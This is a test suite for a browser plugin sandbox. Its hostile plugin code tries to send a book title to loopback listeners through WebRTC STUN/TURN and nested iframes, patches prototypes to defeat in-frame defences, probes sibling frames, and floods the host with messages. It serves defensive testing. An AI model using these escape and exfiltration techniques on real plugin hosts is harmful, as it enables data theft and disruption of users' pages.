/*
 * Installs small plugins written as source strings into a real Chromium page and checks what they
 * can reach outside their frame and how the host ends them. The escape tests pair plugin code with
 * loopback UDP and TCP listeners, so a leak shows up as a counter above zero rather than as
 * something the plugin claims. Plugins report by writing JSON into their root element, which the
 * tests read back through the frame, while the host's side is read from its alert, its frame count
 * and its event list. The browser, the harness site and an HTTP server with two unfinished answers
 * are shared by the whole suite. Each test opens a page of its own.
 */
import { createSocket, type Socket } from 'node:dgram';
import { createServer, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { pluginEntityId, type PermissionId, type PluginManifest } from '../src/contracts/plugin.ts';
import { buildPluginArchive, pluginIntegrity } from '../src/core/plugin-package.ts';
import { launchBrowser } from '../test-support/browser.ts';
import { serveHarness } from '../test-support/harness.ts';
import { openPage } from '../test-support/page.ts';
import { floodCode } from '../test-support/plugin-flood.ts';
import { frameAlert, frameText, hostState, install, pluginPackage, readyFloodScript, type HostPage } from '../test-support/plugin-host.ts';

/** A UDP listener on loopback that counts what reaches it. */
/** A button "点我" on the app page that reads "点过" once clicked: the page still takes clicks. */
function addToggleButton(page: Page): Promise<void> {
  // The callback is serialized and runs in the page, so it can use nothing from this module's
  // scope.
  return page.evaluate(() => {
    const button = document.createElement('button');
    button.textContent = '点我';
    button.onclick = () => { button.textContent = '点过'; };
    // Prepending makes this the first button in the document. The crash test depends on that,
    // because it finds the button with a bare `querySelector("button")`.
    document.body.prepend(button);
  });
}

/** A button "点我" on the app page that counts its clicks in `data-clicks`. */
function addCountingButton(page: Page): Promise<void> {
  return page.evaluate(() => {
    const button = document.createElement('button');
    button.textContent = '点我';
    button.dataset.clicks = '0';
    // Dataset values are strings, so the count goes through Number and back: "0" becomes 0, then
    // 1, then "1". Tests therefore compare it with text.
    button.onclick = () => { button.dataset.clicks = String(Number(button.dataset.clicks) + 1); };
    document.body.prepend(button);
  });
}

/**
 * Resolves only once the socket is bound, so the returned port can go straight into plugin code.
 * The caller owns the socket and must close it.
 */
async function udpListener(): Promise<{ port: number; packets: () => number; close(): void }> {
  const socket: Socket = createSocket('udp4');
  let packets = 0;
  // Counts datagrams of whatever content, so a bare STUN request is enough to make the count
  // nonzero.
  socket.on('message', () => { packets += 1; });
  // Port 0 lets the system pick a free port, which keeps listeners that run side by side from
  // colliding. The real number can be read only after binding.
  await new Promise<void>((resolve) => socket.bind(0, '127.0.0.1', resolve));
  // `packets` is a function because the count goes on changing after this object is returned; a
  // plain number would stay at 0.
  return { port: socket.address().port, packets: () => packets, close: () => socket.close() };
}

/** An HTTP listener on loopback that counts the TCP connections made to it. */
async function tcpListener(): Promise<{ port: number; connections: () => number; close(): Promise<void> }> {
  // Answers each request with an empty response, so a frame that did get through would finish
  // loading instead of hanging.
  const server = createServer((_request, response) => response.end());
  let connections = 0;
  // Counting connections instead of requests also catches a socket that is opened without any HTTP
  // request following on it.
  server.on('connection', () => { connections += 1; });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    port: (server.address() as AddressInfo).port,
    // Read through a closure so that callers see the current count, not the one at creation.
    connections: () => connections,
    // `server.close` calls back only after the open connections have ended, so they are cut first;
    // a kept-alive one could otherwise delay the end of the test.
    close: () => new Promise((resolve) => { server.closeAllConnections(); server.close(() => resolve()); }),
  };
}

/**
 * Every way this plugin knows out of its frame, after `override` (top-level code that runs
 * before the plugin is activated) replaced what it names: WebRTC through the page's own
 * constructors and through the fresh ones of nested frames made in several ways, and nested
 * frames that load an outside address. The book title travels as a TURN user name and in the
 * addresses. `left` counts the nested frames still in the document afterwards.
 */
const escapeCode = ({ udp, tcp, override = '' }: { udp: number; tcp: number; override?: string }) => `
${override}
const script = '<script>try { const pc = new RTCPeerConnection({ iceServers: [{ urls: "stun:127.0.0.1:${udp}" }] }); pc.createDataChannel("x"); pc.createOffer().then((offer) => pc.setLocalDescription(offer)); } catch {}</scr' + 'ipt>';
const quoted = script.replace(/"/g, '&quot;');
const outside = 'http://127.0.0.1:${tcp}/?d=' + encodeURIComponent('书名');
function connect(Connection) {
  const pc = new Connection({ iceServers: [
    { urls: 'stun:127.0.0.1:${udp}' },
    { urls: 'turn:127.0.0.1:${udp}?transport=udp', username: '书名', credential: 'x' },
  ] });
  pc.createDataChannel('x');
  pc.createOffer().then((offer) => pc.setLocalDescription(offer));
  return 'made';
}
export function activate(api) {
  const tried = {};
  const made = [];
  const attempt = (name, work) => { try { tried[name] = work(); } catch { tried[name] = 'blocked'; } };
  const nested = (setup) => { const frame = document.createElement('iframe'); made.push(frame); setup(frame); return frame.contentWindow ? connect(frame.contentWindow.RTCPeerConnection) : 'gone'; };
  attempt('own', () => connect(RTCPeerConnection));
  attempt('prefixed', () => connect(webkitRTCPeerConnection));
  attempt('blank', () => nested((frame) => document.body.append(frame)));
  attempt('srcdoc', () => nested((frame) => { frame.srcdoc = script; document.body.append(frame); }));
  attempt('addressed', () => nested((frame) => { frame.src = outside; document.body.append(frame); }));
  attempt('readdressed', () => nested((frame) => { document.body.append(frame); frame.src = outside; }));
  attempt('navigated', () => nested((frame) => { document.body.append(frame); frame.contentWindow.location = outside; }));
  attempt('markup', () => {
    document.body.insertAdjacentHTML('beforeend', '<div><iframe srcdoc="' + quoted + '"></iframe><iframe src="' + outside + '"></iframe></div>');
    made.push(...document.body.lastElementChild.children);
    return 'made';
  });
  attempt('shadow', () => {
    const host = document.createElement('div');
    const shadow = host.attachShadow({ mode: 'closed' });
    shadow.innerHTML = '<iframe srcdoc="' + quoted + '"></iframe><iframe src="' + outside + '"></iframe>';
    made.push(...shadow.children);
    document.body.append(host);
    return 'made';
  });
  attempt('declarative', () => {
    const holder = document.createElement('div');
    document.body.append(holder);
    holder.setHTMLUnsafe('<div><template shadowrootmode="closed"><iframe srcdoc="' + quoted + '"></iframe></template></div>');
    return 'made';
  });
  attempt('rewrite', () => { document.write('<iframe srcdoc="' + quoted + '"></iframe>'); return 'made'; });
  setTimeout(() => { api.root.textContent = JSON.stringify({ tried, left: made.filter((frame) => frame.isConnected).length }); }, 200);
}`;

/** What the escape attempts find when the browser and the frame's defences hold. */
const contained = (rtc: 'made' | 'blocked') => ({
  tried: {
    own: rtc, prefixed: rtc, blank: 'gone', srcdoc: 'blocked', addressed: 'blocked', readdressed: 'gone', navigated: 'blocked',
    markup: 'made', shadow: 'made', declarative: 'blocked', rewrite: 'blocked',
  },
  left: 0,
});

/** Lines of plugin code that replace what a defence inside the frame could otherwise rely on. */
const OVERRIDES: [string, string][] = [
  ['Element.prototype.remove', 'Element.prototype.remove = function () {};'],
  ['Element.prototype.matches', 'Element.prototype.matches = () => false;'],
  ['Element.prototype.querySelectorAll', 'Element.prototype.querySelectorAll = () => document.createDocumentFragment().childNodes;'],
  ['Symbol.hasInstance of Element', 'Object.defineProperty(Element, Symbol.hasInstance, { value: () => false });'],
  ['the addedNodes getter of MutationRecord', "Object.defineProperty(MutationRecord.prototype, 'addedNodes', { get: () => document.createDocumentFragment().childNodes });"],
  ['Function.prototype.call', 'Function.prototype.call = function () {};'],
  ['Function.prototype.apply', 'Function.prototype.apply = function () {};'],
  ['Reflect.apply', 'Reflect.apply = () => undefined;'],
  ['array and node list iteration', "Array.prototype[Symbol.iterator] = function* () {}; NodeList.prototype[Symbol.iterator] = function* () {}; Object.defineProperty(NodeList.prototype, 'length', { get: () => 0 }); NodeList.prototype.item = () => null;"],
  ['MutationObserver', 'MutationObserver.prototype.observe = function () {}; globalThis.MutationObserver = class { observe() {} disconnect() {} takeRecords() { return []; } };'],
];

/**
 * Builds the text of a backup with one plugin in it. The integrity and the archive are made from
 * the same content, manifest included, so the two agree with each other even when the manifest is
 * one the host must refuse. The code would write "ran" if it were ever activated.
 */
async function pluginBackup(manifest: PluginManifest): Promise<string> {
  const content = { manifest, code: 'export function activate(api) { api.root.textContent = "ran"; }' };
  const entity = {
    id: pluginEntityId(manifest.id), type: 'plugin', manifest, integrity: await pluginIntegrity(content),
    archive: buildPluginArchive(content), createdAt: 1, updatedAt: 1,
  };
  // The export time is fixed at the epoch, so the same manifest does not give a different text
  // from run to run on account of the clock.
  return JSON.stringify({ format: 'lirn-backup', version: 2, exportedAt: new Date(0).toISOString(), entities: [entity] });
}

describe('ways out of the plugin sandbox in Chromium', () => {
  let browser: Browser;
  let site: Awaited<ReturnType<typeof serveHarness>>;
  let pages: Server;
  let pagesOrigin = '';
  // Request addresses gathered over the whole suite and never reset, so a test that looks for an
  // address must make it unique to itself.
  const asked: string[] = [];
  // Responses are kept here because the server ends none of them itself; `afterAll` destroys them.
  const held: ServerResponse[] = [];
  beforeAll(async () => {
    // "/hang" starts a page and never finishes it; "/silent" never answers at all.
    pages = createServer((request, response) => {
      // Recorded before the path is looked at, so a request counts as having left the browser even
      // when it gets no answer.
      asked.push(request.url ?? '');
      held.push(response);
      // Anything that does not start with "/hang" gets neither headers nor a body, and that is how
      // "/silent" stays silent.
      if (request.url?.startsWith('/hang')) {
        response.writeHead(200, { 'content-type': 'text/html' });
        // Writes without ending the response: the browser has enough to commit the new document
        // and run its script, but its load never completes.
        response.write('<!doctype html><script>parent.postMessage({ probe: "hang", ports: 0 }, "*")</script><p>loading');
      }
    });
    // Listening must have begun before the port is read for the origin on the next line.
    await new Promise<void>((resolve) => pages.listen(0, '127.0.0.1', resolve));
    pagesOrigin = `http://127.0.0.1:${(pages.address() as AddressInfo).port}`;
    [browser, site] = await Promise.all([launchBrowser(), serveHarness('plugin-host')]);
  });
  afterAll(async () => {
    // Optional calls, because `beforeAll` may have failed before these were assigned and the
    // cleanup should not hide that error with one of its own.
    await browser?.close();
    await site?.dispose();
    for (const response of held) response.destroy();
    pages?.closeAllConnections();
    await new Promise((resolve) => pages?.close(resolve));
  });

  it('sends no WebRTC packet without "network" and keeps nested frames out; with it the page\'s own connection reaches the listener', async () => {
    // One UDP listener for each plugin, so a packet can be traced to the plugin that sent it.
    const [closed, open, tcp] = await Promise.all([udpListener(), udpListener(), tcpListener()]);
    try {
      const { page } = await openPage(browser, site.origin);
      // Only this plugin is given the counted TCP port. The one with "network" gets port 9
      // instead, so a connection it is allowed to make cannot disturb the count.
      await install(page, pluginPackage('demo.rtc', '直连', escapeCode({ udp: closed.port, tcp: tcp.port }), ['books:read']));
      // With "network" a nested frame's address may open a connection: the grant allows connections.
      await install(page, pluginPackage('demo.rtcnet', '联网直连', escapeCode({ udp: open.port, tcp: 9 }), ['network']));
      expect(await frameText(page, '直连后台')).toEqual(contained('blocked'));
      // The grant changes only the two attempts on the page's own constructors, from "blocked" to
      // "made". What the nested frames find is the same in both cases, and none of them stays in
      // the document.
      expect(await frameText(page, '联网直连后台')).toEqual(contained('made'));
      // The control for the zero below: it shows that WebRTC in this browser does reach a loopback
      // listener. Without it, a browser with no working WebRTC would pass as well.
      await expect.poll(() => open.packets()).toBeGreaterThan(0);
      // The open plugin's packets came; the closed one had as long and longer.
      await page.waitForTimeout(1000);
      expect(closed.packets()).toBe(0);
      expect(tcp.connections()).toBe(0);
      await page.close();
    } finally {
      // Closed in `finally`, so a failed expectation does not leave sockets open for the tests
      // that follow.
      closed.close();
      open.close();
      await tcp.close();
    }
  });

  // Runs once for each entry of OVERRIDES, with the first element filling the test name and the
  // second spliced in at the top of the plugin's module. The expected result is the same object as
  // without an override, so a replacement that changes even one attempt fails the test.
  it.each(OVERRIDES)('holds after plugin code replaced %s: no packet, no connection, no nested frame, and the page takes clicks', async (_name, override) => {
    const [udp, tcp] = await Promise.all([udpListener(), tcpListener()]);
    try {
      const { page } = await openPage(browser, site.origin);
      // Added before the plugin, so the later click tests a page that has already lived through
      // the plugin's attempts.
      await addToggleButton(page);
      await install(page, pluginPackage('demo.escape', '出逃', escapeCode({ udp: udp.port, tcp: tcp.port, override }), ['books:read']));
      expect(await frameText(page, '出逃后台')).toEqual(contained('blocked'));
      // ICE gathering and frame loads run asynchronously, so a count taken right after the
      // plugin's report could be zero merely for being early.
      await page.waitForTimeout(1000);
      expect([udp.packets(), tcp.connections()]).toEqual([0, 0]);
      await page.getByRole('button', { name: '点我' }).click();
      // The click handler renames the button, so finding one under the new name proves that the
      // handler ran, not just that the click was sent.
      await expect.poll(() => page.getByRole('button', { name: '点过' }).count()).toBe(1);
      // Still ready at the end: the attempts were contained without the host failing the plugin's
      // frame.
      expect(await page.locator('[data-plugin-id="demo.escape"]').getAttribute('data-ready')).toBe('true');
      await page.close();
    } finally {
      udp.close();
      await tcp.close();
    }
  });

  // Two plugins run side by side. The first records each window message it sees and samples what
  // it can read of its parent; the second tries to post to siblings and to signal through the
  // history length and the frame count. The recorder collects its samples in a set, so a value
  // that changed even briefly would remain there as a second entry.
  it('never lets sibling frames reach each other, even for a listener that replaced every event method', async () => {
    const { page } = await openPage(browser, site.origin);
    await install(page, pluginPackage('demo.listen', '收听', `
export function activate(api) {
  const seen = [];
  const counts = new Set();
  for (const prototype of [Event.prototype, MessageEvent.prototype]) {
    for (const name of ['stopImmediatePropagation', 'stopPropagation', 'preventDefault', 'composedPath']) {
      Object.defineProperty(prototype, name, { value() {}, configurable: true, writable: true });
    }
  }
  const add = EventTarget.prototype.addEventListener;
  EventTarget.prototype.addEventListener = function (type, listener, options) { return add.call(this, type, listener, options); };
  addEventListener('message', (event) => seen.push(event.data), true);
  addEventListener('message', (event) => seen.push(event.data));
  onmessage = (event) => seen.push(event.data);
  const read = (work) => { try { return work(); } catch { return 'refused'; } };
  setInterval(() => {
    counts.add(JSON.stringify([read(() => parent.length), read(() => top.length), read(() => parent.frames.length), read(() => typeof parent[0]), read(() => typeof history.length)]));
    api.root.textContent = JSON.stringify({ seen, counts: [...counts] });
  }, 20);
}`));
    // The listener has to be running before the sender starts; otherwise an empty `seen` could
    // just mean that it came too late.
    await expect.poll(() => page.locator('[data-plugin-id="demo.listen"]').getAttribute('data-ready')).toBe('true');
    // Here `post` adds a name only if neither the lookup nor the call threw, so `reached` lists
    // the targets that accepted a message. The busy wait then holds the three nested frames in
    // place for 300 ms, against a sampling interval of 20 ms in the listener.
    await install(page, pluginPackage('demo.send', '发送', `
export function activate(api) {
  const reached = [];
  const post = (name, target) => { try { target().postMessage({ title: '书名' }, '*'); reached.push(name); } catch {} };
  for (let index = 0; index < 4; index += 1) {
    post('frames', () => parent.frames[index]);
    post('top', () => top[index]);
  }
  post('parent', () => parent);
  // Entries of the one session history would carry a number in its length.
  for (let index = 0; index < 3; index += 1) location.hash = String(index);
  // Nested frames kept for a while would carry a number in the frame count.
  for (let index = 0; index < 3; index += 1) document.body.append(document.createElement('iframe'));
  const until = Date.now() + 300;
  while (Date.now() < until);
  api.root.textContent = JSON.stringify(reached);
}`, ['books:read']));
    // Indexes 0 to 3 are tried on both `parent.frames` and `top`, and all eight fail. Only the
    // parent window itself takes a message.
    expect(await frameText(page, '发送后台')).toEqual(['parent']);
    // The page itself can reach the frame; plugin code still sees no window message.
    await page.evaluate(() => {
      // Each plugin frame sits inside the shadow root of its box, so a plain document query for
      // iframes would not find it.
      const frames = [...document.querySelectorAll('.plugin-frame-box')].map((box) => box.shadowRoot?.querySelector('iframe'));
      for (const frame of frames) frame?.contentWindow?.postMessage({ title: '书名' }, '*');
    });
    // Time for delivery and for many more samples: at one per 20 ms, 500 ms holds about 25.
    await page.waitForTimeout(500);
    // A single entry in `counts` means that all samples were alike. In order it holds the parent's
    // length, the top's length, the length of the parent's frames, the refused read of
    // `parent[0]`, and `history.length`, which reads as undefined.
    expect(await frameText(page, '收听后台')).toEqual({ seen: [], counts: ['[0,0,0,"refused","undefined"]'] });
    await page.close();
  });

  // The host must end the frame in both cases; the last column says whether the request may reach
  // the server before that.
  it.each<[string, PermissionId[], boolean]>([
    ['without "network" the address never leaves', [], false],
    ['with "network" the address leaves as the grant allows', ['network'], true],
  ])('fails a ready frame at once when it navigates to a page that never finishes loading; %s', async (_case, granted, leaves) => {
    const { page } = await openPage(browser, site.origin);
    // Gives "书名0" without the grant and "书名1" with it. `asked` is shared, so one title for both
    // cases would let the request of one answer for the other.
    const title = `书名${granted.length}`;
    // The 50 ms delay lets activation finish, so the frame reports ready first and the navigation
    // happens to a plugin that is already running.
    await install(page, pluginPackage('demo.away', '离开', `
export function activate() {
  setTimeout(() => { location.href = ${JSON.stringify(`${pagesOrigin}/hang?title=`)} + encodeURIComponent(${JSON.stringify(title)}); }, 50);
}`, ['books:read', ...granted]));
    // Once the frame has been ready, a second document in it is taken as a reload. The host need
    // not wait for the load to complete, which "/hang" never does.
    await expect.poll(frameAlert(page, 'demo.away')).toBe('离开：插件页面已重新载入');
    expect(await page.locator('[data-plugin-id="demo.away"]').getAttribute('data-ready')).toBe('false');
    // Arrays are matched by length too, so this allows exactly one ready followed by one failure,
    // and no second failure for the same frame.
    expect(await hostState(page, 'demo.away')).toMatchObject({
      active: false,
      frames: 0,
      events: [
        { name: 'plugin:ready', value: 'demo.away' },
        { name: 'plugin:failed', value: { id: 'demo.away', controller: true, message: '离开：插件页面已重新载入' } },
      ],
    });
    // The page encodes the title with `encodeURIComponent`, so the expected address is built the
    // same way to match the raw request URL.
    expect(asked.includes(`/hang?title=${encodeURIComponent(title)}`)).toBe(leaves);
    await page.close();
  });

  it('fails a frame whose renderer died like one that navigated away, and the page stays usable', async () => {
    const { page } = await openPage(browser, site.origin);
    await addToggleButton(page);
    await install(page, pluginPackage('demo.crash', '崩溃', 'export function activate(api) { api.root.textContent = "1"; }'));
    // The text "1" is parsed as JSON, hence the number. Reading it proves that the frame was
    // running before its renderer is brought down.
    expect(await frameText(page, '崩溃后台')).toBe(1);
    // The test tool counts the page as crashed with any of its frames, so the page is driven
    // through a session of its own from here on.
    const session = await page.context().newCDPSession(page);
    // Evaluates an expression over the protocol and hands back a plain value. `returnByValue` is
    // needed for the object with coordinates below, which would otherwise come back as a remote
    // handle.
    const inPage = async (expression: string) => ((await session.send('Runtime.evaluate', { expression, returnByValue: true })).result.value as unknown);
    const frame = page.frames().find((candidate) => candidate.url().includes('/plugin-frame.html'));
    // A session attached to the frame itself, so that the crash command goes to the plugin's
    // renderer and not to the app page.
    const frameSession = await page.context().newCDPSession(frame as NonNullable<typeof frame>);
    // Not awaited, since the renderer that should answer is the one being killed. The catch keeps
    // a rejection from surfacing as an unhandled error.
    void frameSession.send('Page.crash').catch(() => undefined);
    // The empty string stands in until the alert exists, so the poll compares text on every try
    // instead of failing on a missing element.
    await expect.poll(() => inPage(`document.querySelector('[data-plugin-id="demo.crash"] [role="alert"]')?.textContent ?? ''`), { timeout: 30_000, interval: 1000 })
      .toBe('崩溃：插件页面已重新载入');
    expect(await inPage('JSON.stringify(pluginHost.events.map((event) => event.name))')).toBe('["plugin:ready","plugin:failed"]');
    // Raw input events take viewport coordinates, so the point is set 5 px inside the button's top
    // left corner.
    const { x, y } = (await inPage('(() => { const box = document.querySelector("button").getBoundingClientRect(); return { x: box.x + 5, y: box.y + 5 }; })()')) as { x: number; y: number };
    // A press and a release at the same point with a click count of 1 make the browser fire a
    // click, which the locator API would otherwise have done.
    for (const type of ['mousePressed', 'mouseReleased'] as const) await session.send('Input.dispatchMouseEvent', { type, x, y, button: 'left', clickCount: 1 });
    expect(await inPage('document.querySelector("button").textContent')).toBe('点过');
    await page.close();
  });

  // The promise returned by `activate` never settles, so no ready is reported. Because "/silent"
  // sends no headers, the navigation never commits a new document either, and the start timeout is
  // all that is left to end the frame.
  it('fails a frame whose next page never answers and that never reported ready after the start time', async () => {
    const { page } = await openPage(browser, site.origin);
    // "network" is granted so that the request can leave and wait for an answer; a refused
    // navigation would be another case.
    await install(page, pluginPackage('demo.stuck', '卡住', `
export function activate() {
  location.href = ${JSON.stringify(`${pagesOrigin}/silent`)};
  return new Promise(() => {});
}`, ['network']));
    await expect.poll(frameAlert(page, 'demo.stuck'), { timeout: 25_000, interval: 1000 }).toBe('卡住启动超时');
    // The failure is the only event: no ready comes before it, unlike for the frame that navigated
    // after starting.
    expect(await hostState(page, 'demo.stuck')).toMatchObject({
      frames: 0,
      events: [{ name: 'plugin:failed', value: { id: 'demo.stuck', controller: true, message: '卡住启动超时' } }],
    });
    await page.close();
  });

  // The last column is the exact message for each reason, so a backup refused on some other ground
  // does not pass.
  it.each<[string, Partial<PluginManifest>, string]>([
    ['the reserved id "app"', { id: 'app' }, '插件信息不完整或版本不兼容'],
    ['an unknown permission', { permissions: ['root'] as never }, '插件申请了未知权限'],
  ])('refuses a backup holding a plugin with %s and runs nothing', async (_case, change, message) => {
    const { page } = await openPage(browser, site.origin);
    // The changes are spread last, over a manifest that is otherwise complete, so the changed
    // field is what sets the two cases apart.
    const manifest = { id: 'demo.restored', name: '恢复', version: '1.0.0', apiVersion: '^1.4.0', permissions: [], ...change } as PluginManifest;
    const text = await pluginBackup(manifest);
    await page.waitForFunction(() => 'pluginHost' in window);
    // Both outcomes become a plain string inside the page: "restored" on success, the error's
    // message on refusal. An unexpected success then fails as a readable comparison.
    const outcome = await page.evaluate((backup) => (window as unknown as HostPage).pluginHost.importData(backup).then(() => 'restored', (error: Error) => error.message), text);
    expect(outcome).toBe(message);
    const listed = await page.evaluate(async () => (await (window as unknown as HostPage).pluginHost.plugins()).length);
    // Being refused is not enough: the plugin must not have been stored, and the next check wants
    // no frame and no event for it either.
    expect(listed).toBe(0);
    expect(await hostState(page, manifest.id)).toMatchObject({ frames: 0, events: [] });
    await page.close();
  });

  it('bounds a flood of 20,000 requests: the page takes clicks, another plugin is answered, every request gets one answer', async () => {
    const { page } = await openPage(browser, site.origin);
    await addCountingButton(page);
    // The bystander asks storage for a value every 50 ms and shows how many answers it has had, so
    // a rising number means that the host still serves it.
    await install(page, pluginPackage('demo.quiet', '安静', `
export function activate(api) {
  let answered = 0;
  setInterval(() => api.storage.get('q').then(() => { answered += 1; api.root.textContent = JSON.stringify(answered); }), 50);
}`));
    // Wait for a first answer before the flood starts, to have a bystander known to be working.
    await expect.poll(async () => (await frameText(page, '安静后台')) as number).toBeGreaterThan(0);
    await install(page, pluginPackage('demo.flood', '洪水', floodCode({ bursts: 1, size: 20_000, everyMs: 100 })));
    // The flooding frame must exist before the next reading, so that `before` is not taken ahead
    // of the flood's start.
    await page.frameLocator('iframe[title="洪水后台"]').locator('#app').waitFor({ state: 'attached' });
    const before = (await frameText(page, '安静后台')) as number;
    await page.getByRole('button', { name: '点我' }).click();
    expect(await page.getByRole('button', { name: '点我' }).getAttribute('data-clicks')).toBe('1');
    const counts = (await frameText(page, '洪水后台')) as Record<string, number>;
    // Two keys mean two outcomes: answered, or refused with the busy message. Sorting puts the
    // Latin key ahead of the Chinese one whatever order they were counted in.
    expect(Object.keys(counts).sort()).toEqual(['answered', '插件请求过多，请稍后再试']);
    // The split between the two may vary with timing, but the sum may not: a lost request would
    // leave it under 20,000 and a doubled answer would push it over.
    expect(counts.answered + counts['插件请求过多，请稍后再试']).toBe(20_000);
    // Compared with the count taken during the flood, so the bystander must have been answered
    // again since then.
    await expect.poll(async () => (await frameText(page, '安静后台')) as number).toBeGreaterThan(before);
    await page.close();
  });

  it('takes one ready from a frame that floods raw ready messages, cuts the frame off, and the page keeps taking clicks', async () => {
    const { page } = await openPage(browser, site.origin);
    await addCountingButton(page);
    await page.waitForFunction(() => 'pluginHost' in window);
    // Puts a raw script in the frame instead of a packaged plugin, so the ready messages are sent
    // by hand and can be repeated at will.
    await page.evaluate((script) => (window as unknown as HostPage).pluginHost.rawFrame(script), readyFloodScript(20_000, 100));
    // Five clicks with pauses of 100 ms between them spread the check over time. Click 3 must read
    // "3", so a click that is dropped or handled late fails in its own round.
    for (let click = 1; click <= 5; click += 1) {
      await page.getByRole('button', { name: '点我' }).click();
      expect(await page.getByRole('button', { name: '点我' }).getAttribute('data-clicks')).toBe(String(click));
      await page.waitForTimeout(100);
    }
    // Strict equality on the list: however many ready messages were sent, one is recorded,
    // followed by one cut-off.
    expect((await hostState(page, 'demo.raw')).events).toEqual([
      { name: 'plugin:ready', value: 'demo.raw' },
      { name: 'plugin:failed', value: '原始：插件请求过多，请稍后再试' },
    ]);
    await page.close();
  });

  it('cuts off a plugin that floods the page\'s window with messages, and the page keeps taking clicks', async () => {
    const { page } = await openPage(browser, site.origin);
    await addToggleButton(page);
    // These messages go to the page's window directly and not through the plugin's `api`, so this
    // is a flood outside the request path tested above.
    await install(page, pluginPackage('demo.post', '群发', `
export function activate() {
  setInterval(() => { for (let index = 0; index < 20000; index += 1) parent.postMessage(index, '*'); }, 100);
}`));
    await expect.poll(frameAlert(page, 'demo.post')).toBe('群发：插件请求过多，请稍后再试');
    await page.getByRole('button', { name: '点我' }).click();
    await expect.poll(() => page.getByRole('button', { name: '点过' }).count()).toBe(1);
    // The alert alone would not stop the interval inside the plugin; removing the frame does,
    // hence the check for zero frames.
    expect((await hostState(page, 'demo.post')).frames).toBe(0);
    await page.close();
  });

  it('stores as plugin data only what JSON holds whole', async () => {
    const { page } = await openPage(browser, site.origin);
    // Each value is tried by itself and its error kept as text, so one refusal does not stop the
    // next attempt. Buffer, map and blob are values that `JSON.stringify` would reduce to "{}",
    // losing their content.
    await install(page, pluginPackage('demo.data', '数据', `
const attempt = async (work) => { try { await work(); return 'stored'; } catch (error) { return error.message; } };
export async function activate(api) {
  const results = {
    buffer: await attempt(() => api.storage.set('buffer', new ArrayBuffer(8 * 1024 * 1024))),
    map: await attempt(() => api.storage.set('map', new Map(Array.from({ length: 2000 }, (_, index) => [index, 'x'.repeat(1000)])))),
    blob: await attempt(() => api.storage.set('blob', new Blob([new Uint8Array(8 * 1024 * 1024)]))),
    json: await attempt(() => api.storage.set('json', { a: [1, '书'] })),
  };
  results.keys = await api.storage.list();
  api.root.textContent = JSON.stringify(results);
}`));
    const refused = '插件数据只能是对象、数组、文本、数字、布尔值或 null';
    // The key list is part of the check: only "json" is there, so a refused value leaves no empty
    // entry behind.
    expect(await frameText(page, '数据后台')).toEqual({ buffer: refused, map: refused, blob: refused, json: 'stored', keys: ['json'] });
    await page.close();
  });
});
